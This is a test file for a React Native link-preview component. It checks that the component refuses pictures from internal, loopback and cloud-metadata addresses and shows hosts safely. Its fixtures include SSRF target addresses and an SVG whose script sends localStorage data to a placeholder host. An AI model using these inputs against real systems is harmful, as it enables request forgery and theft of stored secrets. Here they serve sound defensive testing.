import { fireEvent, render, screen, waitFor } from '@testing-library/react-native';

import { buildConfig, setConfig } from '../../config';
import type { HttpRequest, HttpResponse } from '../../platform';
import { advance, fakePlatform, logLines, textResponse } from '../../testing';
import { IMAGE_DEADLINE_MS } from '../../pictures/image_deadline';
import { clearPreviewCacheForTests } from './fetch_preview';
import { LinkPreview } from './link_preview';
import { forgetPreviewPicturesForTests } from './preview_picture';

const PAGE_URL = 'https://noticias.es/a';
const page = (picture: string) => `<html><head><meta property="og:title" content="Crónica">
  <meta property="og:image" content="${picture}"></head></html>`;
/**
 * These three bytes are "/9j/" in base64, which is what the data URI in the first test ends with.
 */
const JPEG: HttpResponse = { status: 200, headers: { 'content-type': 'image/jpeg' }, body: Uint8Array.of(0xff, 0xd8, 0xff) };

// The picture is hidden from screen readers (the title is the control), so look past that.
const hidden = { includeHiddenElements: true };
const picture = () => screen.getByTestId('link-preview-image', hidden);
/**
 * The area and the image in it have separate test ids: the area is there while the picture
 * downloads, the image only once there are bytes to draw.
 */
const noPictureArea = () => expect(screen.queryByTestId('link-preview-picture', hidden)).toBeNull();
const requests = () => fakePlatform().trustStore.requests;

/** The page names `pictureUrl`; the picture itself is answered by `reply`. */
function serve(pictureUrl: string, reply: (req: HttpRequest) => HttpResponse | Promise<HttpResponse> = () => JPEG) {
  // Anything other than the page's own address counts as a picture request and goes to the reply.
  fakePlatform().trustStore.handler = (req) =>
    req.url === PAGE_URL ? textResponse(page(pictureUrl), 200, 'text/html') : reply(req);
}

async function showPreview() {
  const view = await render(<LinkPreview url={PAGE_URL} onOpen={jest.fn()} />);
  await screen.findByText('Crónica');
  return view;
}

beforeEach(() => {
  clearPreviewCacheForTests();
  forgetPreviewPicturesForTests();
  // A real backend: the preview host rule then refuses this machine and its network.
  setConfig(buildConfig({ VANDREL_BACKEND_URL: 'https://api.vandrel.es/' }));
});

describe('LinkPreview text', () => {
  it.each([
    ['the host a tap opens, beside the title the page gives itself', 'https://www.bank.es/a', 'www.bank.es'],
    ['a Latin host in Unicode', 'https://xn--bcher-kva.de/a', 'bücher.de'],
    ['a host in another script in its ASCII form', 'https://\u0430\u0440\u0440\u04cf\u0435.com/a', 'xn--80ak6aa92e.com'],
  ])('shows %s', async (_case, url, host) => {
    fakePlatform().trustStore.handler = () => textResponse('<title>Banco Santander</title>', 200, 'text/html');
    await render(<LinkPreview url={url} onOpen={jest.fn()} />);
    expect(await screen.findByText('Banco Santander')).toBeTruthy();
    expect(screen.getByText(host)).toBeTruthy();
  });

  it('shows the title without invisible format characters', async () => {
    fakePlatform().trustStore.handler = () =>
      textResponse(
        '<title>\u200fBanco\u200e \u061cSantander\u200b</title><meta name="description" content="\u202eOficial">',
        200,
        'text/html',
      );
    await render(<LinkPreview url="https://x.es/" onOpen={jest.fn()} />);
    expect(await screen.findByText('Banco Santander')).toBeTruthy();
    expect(screen.getByText('Oficial')).toBeTruthy();
  });
});

describe('LinkPreview picture', () => {
  it('downloads an http:// picture over https itself and shows it from the bytes', async () => {
    serve('http://cdn.noticias.es/foto.jpg');
    await showPreview();
    expect(await screen.findByTestId('link-preview-image', hidden)).toBeTruthy();
    expect(requests().map((r) => r.url)).toEqual([PAGE_URL, 'https://cdn.noticias.es/foto.jpg']);
    // The image gets the downloaded bytes as a data URI and not the address, so drawing it causes
    // no request of its own.
    expect(picture().props.source).toEqual([{ uri: 'data:image/jpeg;base64,/9j/' }]);
  });

  it('downloads a picture once for cards drawn again', async () => {
    serve('https://cdn.noticias.es/foto.jpg');
    const first = await showPreview();
    await screen.findByTestId('link-preview-image', hidden);
    // The first card is gone before the second is drawn, so the picture must be remembered outside
    // the component.
    await first.unmount();
    await showPreview();
    expect(await screen.findByTestId('link-preview-image', hidden)).toBeTruthy();
    expect(requests().filter((r) => r.url === 'https://cdn.noticias.es/foto.jpg')).toHaveLength(1);
  });

  it.each([
    'http://127.0.0.1:8787/admin',
    'http://localhost/x.png',
    'http://[::1]/x.png',
    'http://10.0.0.1/x.png',
    'http://192.168.1.1/x.png',
    'http://169.254.169.254/latest/meta-data/',
    'http://0x7f000001/x.png',
    'http://router.lan/x.png',
  ])('never asks for a picture at %s, and leaves its place out', async (address) => {
    serve(address);
    await showPreview();
    // Waiting for the refusal to be logged gives the check below its meaning: before that, a
    // missing request could just mean it had not been made yet.
    await waitFor(() => expect(logLines().at(-1)).toMatch(/not loaded: its host is not allowed$/));
    expect(requests().map((r) => r.url)).toEqual([PAGE_URL]);
    noPictureArea();
    expect(screen.getByText('Crónica')).toBeTruthy();
  });

  // The name contains a loopback address but is judged as text, without a lookup, so it is
  // requested like other public names.
  it('lets a public name through whatever it would resolve to: the rule is by name', async () => {
    serve('http://127.0.0.1.nip.io/x.png');
    await showPreview();
    expect(await screen.findByTestId('link-preview-image', hidden)).toBeTruthy();
    expect(requests()[1]!.url).toBe('https://127.0.0.1.nip.io/x.png');
  });

  // A plain http target is refused even on a public host, although an http address named by the
  // page itself is upgraded to https.
  it.each([
    ['to this machine', 'http://127.0.0.1/x.png', false],
    ['to the cloud metadata address', 'http://169.254.169.254/x', false],
    ['over plain http to a public host', 'http://cdn2.noticias.es/x.jpg', false],
    ['to another public host over https', 'https://cdn2.noticias.es/x.jpg', true],
  ])('follows a redirect %s: %s', async (_case, target, followed) => {
    serve('https://cdn.noticias.es/foto.jpg');
    await showPreview();
    await screen.findByTestId('link-preview-image', hidden);
    expect(requests()[1]!.followRedirectTo!(target)).toBe(followed);
  });

  it.each([
    ['an error status', { ...JPEG, status: 404 }],
    ['a page that is no picture', textResponse('<html></html>', 200, 'text/html')],
    [
      'an SVG, a document whose script would run in the app',
      textResponse(
        '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//x.es/?"+localStorage.k)</script></svg>',
        200,
        'image/svg+xml',
      ),
    ],
    ['a document labelled as a JPEG', textResponse('<svg xmlns="http://www.w3.org/2000/svg"/>', 200, 'image/jpeg')],
  ])('leaves the place out for %s', async (_case, reply) => {
    serve('https://cdn.noticias.es/foto.jpg', () => reply);
    await showPreview();
    await waitFor(noPictureArea);
    expect(logLines().at(-1)).toMatch(/^Link preview: picture https:\/\/cdn\.noticias\.es\/foto\.jpg not loaded: /);
  });

  it('takes the picture area away when the downloaded picture cannot be drawn', async () => {
    serve('https://cdn.noticias.es/foto.jpg');
    await showPreview();
    // The error event runs onError, which stores this data URI as broken; the area is then left
    // out while the title stays.
    await fireEvent(await screen.findByTestId('link-preview-image', hidden), 'error', { nativeEvent: { error: 'bad data' } });
    noPictureArea();
    expect(screen.getByText('Crónica')).toBeTruthy();
  });

  describe('that does not arrive', () => {
    // Fake timers must be on before the preview is rendered, or the deadline would run on the real
    // clock.
    beforeEach(() => jest.useFakeTimers());
    afterEach(() => jest.useRealTimers());

    it('is given up 20 seconds after it was asked for, and its download ended', async () => {
      serve('https://cdn.noticias.es/foto.jpg', () => new Promise<HttpResponse>(() => {}));
      await showPreview();
      // Lets work that is already due run, so the picture request has begun, without using up any
      // of the deadline.
      await advance(0);
      expect(screen.getByTestId('link-preview-picture', hidden)).toBeTruthy();
      // Index 1 again: the signal of the picture's request, after the page's.
      const signal = fakePlatform().trustStore.signals[1]!;
      await advance(IMAGE_DEADLINE_MS - 1);
      expect(signal.aborted).toBe(false);
      await advance(1);
      expect(signal.aborted).toBe(true);
      noPictureArea();
    });

    it('ends its download when the preview goes away', async () => {
      serve('https://cdn.noticias.es/foto.jpg', () => new Promise<HttpResponse>(() => {}));
      const view = await showPreview();
      await advance(0);
      // The page's own transport has already been closed, so the picture's is counted as a
      // difference from here.
      const closedBefore = fakePlatform().trustStore.transportsClosed;
      await view.unmount();
      expect(fakePlatform().trustStore.transportsClosed).toBe(closedBefore + 1);
    });
  });
});
